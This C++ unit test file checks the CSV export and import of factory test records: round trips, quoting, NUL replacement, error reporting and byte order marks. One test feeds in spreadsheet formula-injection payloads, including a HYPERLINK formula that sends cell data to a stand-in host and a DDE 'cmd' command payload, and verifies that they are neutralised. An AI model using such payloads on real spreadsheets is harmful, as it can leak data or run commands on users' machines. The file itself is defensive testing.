/*
 * Tests CSV export and import of records. Records are turned into fields, then quoted cells, then
 * CRLF-terminated rows under a fixed header. `read_csv` parses them back into records. The cases
 * cover exact round trips of awkward text and numbers, how cells look to a spreadsheet,
 * neutralising of cells that would run as formulas, NUL replacement, errors that name the line and
 * column, and a byte order mark with blank lines.
 */
#include "core/records/record_csv.h"

#include <gtest/gtest.h>

#include <sstream>

#include "tests/core/records/records_support.h"

namespace lumivex {
namespace {

using test::sample_record;

// Records with every field in use, and the awkward texts a factory types.
std::vector<Record> awkward_records() {
    // The station holds a quote and a comma, the serial a comma, the operator a line break. A key
    // name holds `;` and `=`, which are the separators of the keys column.
    Record capture = sample_record("Line \"A\", bench 3", 1714552200123, "SN,0001", Verdict::Pass,
                                   RecordKind::Capture);
    capture.operator_name = "王 伟\nnight shift";
    capture.test_file = "遥控器 W MAX.txt";
    capture.key_expected = KeyRef{3, "VOL+"};
    capture.keys_matched = {{3, "VOL+"}, {9, "a;b=c"}};
    // `1.0 / 3` and the long deviation have no short decimal form, so the round trip only holds if
    // numbers are written with full precision.
    capture.levels = {9000, 4500.5, 562.4, 1.0 / 3};
    capture.worst_deviation_percent = -12.345678901234567;
    Record unit = sample_record("S2", 1714552200999, "", Verdict::Fail);
    // A negative offset of -300 minutes shows as `-05:00` in `time_local`: 08:30 UTC becomes 03:30
    // local.
    unit.time.utc_offset_minutes = -300;
    unit.keys_matched = {{1, "POWER"}};
    // Key 2 has an empty name and is written as `2=`, with nothing after the equals sign.
    unit.keys_missing = {{2, ""}, {80, "OK"}};
    return {capture, unit};
}

TEST(RecordCsv, RoundTripKeepsEveryField) {
    const std::vector<Record> records = awkward_records();
    std::stringstream file;
    write_csv(file, records);
    const auto read = read_csv(file);
    ASSERT_TRUE(read) << describe(read.failure(), Language::English);
    EXPECT_EQ(*read, records);
}

TEST(RecordCsv, HeaderAndRowsAsASpreadsheetSeesThem) {
    const std::vector<Record> records = awkward_records();
    std::stringstream file;
    write_csv(file, {records[1]});
    std::string header, row;
    // `getline` strips only the `\n`, so the trailing `\r` in the expectations shows that rows end
    // in CRLF.
    std::getline(file, header);
    std::getline(file, row);
    EXPECT_EQ(header,
              "id,kind,time_utc,time_local,station,operator,serial,test_file,test_file_sha256,"
              "key_expected,keys_matched,keys_missing,verdict,worst_deviation_percent,"
              "worst_level,judged_key,pass_range_percent,levels\r");
    // The empty serial, `key_expected`, `judged_key` and `levels` give empty cells. Deviation and
    // worst level print as `0`. The operator, test file, digest and pass range of 20 come from
    // `sample_record`.
    EXPECT_EQ(row, records[1].id +
                       ",unit,2024-05-01T08:30:00.999Z,2024-05-01T03:30:00.999-05:00,S2,Li Wei,,"
                       "TV-remote.txt," +
                       std::string(64, 'a') + ",,1=POWER,2=;80=OK,FAIL,0,0,,20,\r");
    // Quoted fields: a comma, a quote, a line break.
    const std::string capture_row = csv_row(records[0]);
    // A cell with a quote, comma or line break is wrapped in quotes, and each inner quote is
    // doubled.
    EXPECT_NE(capture_row.find(",\"Line \"\"A\"\", bench 3\","), std::string::npos);
    EXPECT_NE(capture_row.find(",\"王 伟\nnight shift\","), std::string::npos);
    EXPECT_NE(capture_row.find(",\"SN,0001\","), std::string::npos);
}

// A text cell a spreadsheet would run as a formula starts with an apostrophe,
// inside quotes; numbers keep their sign; every record reads back as it was.
TEST(RecordCsv, CellsASpreadsheetWouldRunAreNeutralised) {
    struct Case {
        std::string serial;
        std::string written;  // the serial's cell as written
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x.test/?\"&A1,\"open\")",
         "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"open\"\")\""},
        {"=1+2", "\"'=1+2\""},
        {"+1+2", "\"'+1+2\""},
        {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
        {"@SUM(1+1)", "\"'@SUM(1+1)\""},
        {"\tx", "\"'\tx\""},
        {"\rx", "\"'\rx\""},
        {"'=already", "\"''=already\""},  // the apostrophe itself is kept
        {"'", "\"''\""},
        {"it's", "it's"},
        {"SN-=1", "SN-=1"},
        {"", ""},
    };
    std::vector<Record> records;
    for (const Case& c : cases) {
        Record record =
            sample_record("S1", 1714552200123, c.serial, Verdict::Pass, RecordKind::Capture);
        record.worst_deviation_percent = -3.5;
        const std::string row = csv_row(record);
        EXPECT_NE(row.find(",S1,Li Wei," + c.written + ",TV-remote.txt,"), std::string::npos)
            << row;
        EXPECT_NE(row.find(",-3.5,"), std::string::npos) << row;  // a number, not text
        records.push_back(std::move(record));
    }
    // The other text columns follow the same rule.
    records[0].station = "=1+2";
    records[0].operator_name = "@op";
    records[0].test_file = "-x.txt";
    records[0].keys_matched = {{3, "=cmd"}};
    const std::string row = csv_row(records[0]);
    // In the keys column `=` is escaped as `\=`, so the cell starts with the key number and needs
    // no apostrophe.
    for (const char* cell : {",\"'=1+2\",", ",\"'@op\",", ",\"'-x.txt\",", ",3=\\=cmd,"})
        EXPECT_NE(row.find(cell), std::string::npos) << cell << " in " << row;
    std::stringstream file;
    write_csv(file, records);
    const auto read = read_csv(file);
    ASSERT_TRUE(read) << describe(read.failure(), Language::English);
    EXPECT_EQ(*read, records);
}

// A NUL, which one store would keep and the other cannot hold, becomes
// U+FFFD in every text field before any store sees it.
TEST(RecordCsv, NulInTextFieldsIsKeptAsTheReplacementCharacter) {
    Record record = sample_record(std::string("A\0B", 3), 1714552200123, "S", Verdict::Pass,
                                  RecordKind::Capture);
    record.operator_name = std::string("\0", 1);
    record.test_file = std::string("t\0.txt", 6);
    record.keys_matched = {{3, std::string("V\0L", 3)}};
    record.judged_key = KeyRef{3, std::string("V\0L", 3)};
    // Field positions follow the header: 4 is station, 5 operator, 7 test file, 10 keys matched
    // and 15 judged key.
    const std::vector<std::string> fields = record_fields(record);
    EXPECT_EQ(fields[4], "A\uFFFDB");
    EXPECT_EQ(fields[5], "\uFFFD");
    EXPECT_EQ(fields[7], "t\uFFFD.txt");
    EXPECT_EQ(fields[10], "3=V\uFFFDL");
    EXPECT_EQ(fields[15], "3=V\uFFFDL");
    for (const std::string& field : fields)
        EXPECT_EQ(field.find('\0'), std::string::npos) << field;
    const Record kept = storable_record(record);
    // Fields read back equal the `storable_record` form, with U+FFFD in place of each NUL, not the
    // record as first built.
    EXPECT_EQ(record_from_fields(fields).value(), kept);
    EXPECT_EQ(storable_text("plain text, 王"), "plain text, 王");
}

TEST(RecordCsv, BadFilesNameTheLineAndColumn) {
    const Record good = sample_record("S1", 1714552200123, "A", Verdict::Pass);
    const std::string good_row = csv_row(good);
    struct Case {
        std::string text;
        RecordError::Code code;
        int line;
        std::string item;
    };
    using C = RecordError::Code;
    std::string bad_verdict = good_row;
    // Swaps the verdict cell for an unknown word: `,PASS,` is 6 characters.
    bad_verdict.replace(bad_verdict.find(",PASS,"), 6, ",MAYBE,");
    std::string bad_time = good_row;
    bad_time.replace(bad_time.find("T08:30"), 6, "T25:30");
    const Case cases[] = {
        {"", C::CsvHeader, 1, ""},
        {"id,kind\r\n", C::CsvHeader, 1, ""},
        {csv_header() + good_row + bad_verdict, C::BadField, 3, "verdict"},
        {csv_header() + bad_time, C::BadField, 2, "time_utc"},
        {csv_header() + "a,b,c\r\n", C::BadField, 2, ""},
        {csv_header() + good_row + "\"open", C::BadField, 3, ""},
    };
    for (const Case& c : cases) {
        std::stringstream file(c.text);
        const auto read = read_csv(file);
        ASSERT_FALSE(read) << c.text;
        EXPECT_EQ(read.failure().code, c.code) << c.text;
        EXPECT_EQ(read.failure().line, c.line) << c.text;
        EXPECT_EQ(read.failure().item, c.item) << c.text;
    }
}

TEST(RecordCsv, ByteOrderMarkAndBlankLinesAreAccepted) {
    const Record good = sample_record("S1", 1714552200123, "A", Verdict::Pass);
    // A UTF-8 byte order mark before the header is skipped, and so are the blank lines after the
    // header and at the end.
    std::stringstream file("\xEF\xBB\xBF" + csv_header() + "\r\n" + csv_row(good) + "\r\n");
    const auto read = read_csv(file);
    ASSERT_TRUE(read);
    EXPECT_EQ(*read, std::vector<Record>{good});
}

}  // namespace
}  // namespace lumivex
